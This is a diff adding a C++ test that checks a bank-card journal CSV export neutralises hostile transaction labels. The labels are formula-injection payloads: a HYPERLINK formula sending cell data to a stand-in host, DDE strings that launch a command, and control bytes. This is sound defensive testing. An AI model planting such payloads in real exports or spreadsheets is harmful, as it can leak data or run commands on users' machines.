@@ -155,5 +155,23 @@ TEST(CardJournalRules, JournalCodeAndCardAccount) {
   }
 }
 
+TEST_F(CardJournalTest, HostileLabelsGoldenNeitherRunNorSplit) {
+  // Labels a sender or a bank chose: formulas, a leading quote, control bytes. Each text
+  // cell reads as text; dates and amounts stay as they are.
+  const std::string libelles[] = {
+      "=HYPERLINK(\"http://x.test/?\"&A1,\"clic\")", "+cmd|' /C calc'!A0", "-2+3+cmd|' /C calc'!A0",
+      "@SUM(1+1)*cmd|' /C calc'!A0", "\"ouvre une cellule", "\x07=BEL puis formule",
+      std::string("NUL\0\x1B[31m ESC\x7F DEL", 18), "PAIEMENT CB 12-03 = 45,90"};
+  for (const std::string& libelle : libelles) Carte("FR76CB01", 3, -45.9, "2024-03-05", libelle);
+  const long long avecDevise = Carte("FR76CB01", 3, 12, "2024-03-06", "Remboursement");
+  Devise(avecDevise, "=1+2");
+  ASSERT_EQ(Charger(), 9);
+  int fichiers = 0;
+  EXPECT_EQ(ExporterComptableCartes(dm(), "-J1", "5112", Dossier(), "EXPORT", fichiers), 9);
+  const auto files = Files(out("journal"));
+  ASSERT_EQ(files.size(), 1u);
+  ExpectGolden(files[0], "card_journal_hostile_labels.csv");
+}
+
 } // namespace
 } // namespace qv::test
